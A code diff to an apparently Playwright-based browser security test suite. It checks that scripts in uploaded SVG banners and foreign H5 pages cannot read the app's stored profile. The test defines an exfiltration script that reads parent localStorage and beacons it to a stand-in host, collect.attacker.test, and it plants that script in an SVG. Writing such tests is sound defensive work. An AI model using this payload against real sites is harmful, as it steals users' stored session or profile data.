@@ -17,7 +17,12 @@ const PROFILE = `${STORE_PREFIX}KEY_PROFILE`;
 // the attacker's own hosts: one serves its page, the other collects what its scripts read
 const FOREIGN = 'https://h5.attacker.test';
 const COLLECTOR = 'https://collect.attacker.test';
-const STEAL = `try { fetch('${COLLECTOR}/?p=' + encodeURIComponent(parent.localStorage.getItem('${PROFILE}')), { mode: 'no-cors' }) } catch (e) {}`;
+// the attacker's script reports once whatever it could read (nothing when refused): a beacon, which
+// leaves even when the page moves on at once
+const STEAL = `var p = ''; try { p = parent.localStorage.getItem('${PROFILE}') || '' } catch (e) {} navigator.sendBeacon('${COLLECTOR}/?p=' + encodeURIComponent(p));`;
+const NOTHING_READ = `${COLLECTOR}/?p=`;
+// a drawing's picture, asked for once the drawing's script has had its turn
+const DRAWN = `${COLLECTOR}/drawn.png`;
 
 /** The app signed in as 10001 and on its home page, whose banner opens `url` as an H5 page. */
 async function homeWithBanner(page: Page, gw: Gateway, url: string): Promise<string> {
@@ -132,7 +137,7 @@ test.describe('outside input', () => {
       '10002',
       'weekend.svg',
       'image/svg+xml',
-      `<svg xmlns="http://www.w3.org/2000/svg" width="300" height="120"><text x="20" y="60">周末特惠</text><script>${STEAL}</script></svg>`,
+      `<svg xmlns="http://www.w3.org/2000/svg" width="300" height="120"><text x="20" y="60">周末特惠</text><script>${STEAL}</script><image href="${DRAWN}" width="1" height="1"/></svg>`,
     );
     const sent = await collected(page);
     const planted = await homeWithBanner(page, gw, drawing);
@@ -141,8 +146,10 @@ test.describe('outside input', () => {
     // shown, it runs sandboxed; sent as a file, the frame keeps its blank page
     const shown = !/attachment/.test((await served).headers()['content-disposition'] ?? '');
     const frame = await webFrame(page, (url) => !shown || url === drawing);
+    // shown, its picture is asked for after its script: what the script sent came first
+    if (shown) await expect.poll(() => sent).toContain(DRAWN);
+    expect(sent.filter((url) => url !== DRAWN)).toEqual([]);
     expect(await reachedFromFrame(frame)).toEqual([]);
-    expect(sent).toEqual([]);
     expect(await page.evaluate((key) => localStorage.getItem(key), PROFILE)).toBe(planted);
     await settled(page);
     await shot('uploaded-drawing-banner');
@@ -187,8 +194,10 @@ location.replace(new URLSearchParams(location.search).get('to'));</script>`,
       await moved;
       // the app refuses to be framed: the frame then holds the browser's error page
       const frame = await webFrame(page, (url) => url !== 'about:blank' && url !== mover);
+      // the foreign page's script has reported, with nothing of the app
+      await expect.poll(() => sent.length).toBeGreaterThan(0);
+      expect(sent).toEqual([NOTHING_READ]);
       expect(await reachedFromFrame(frame)).toEqual([]);
-      expect(sent).toEqual([]);
     });
   }
 
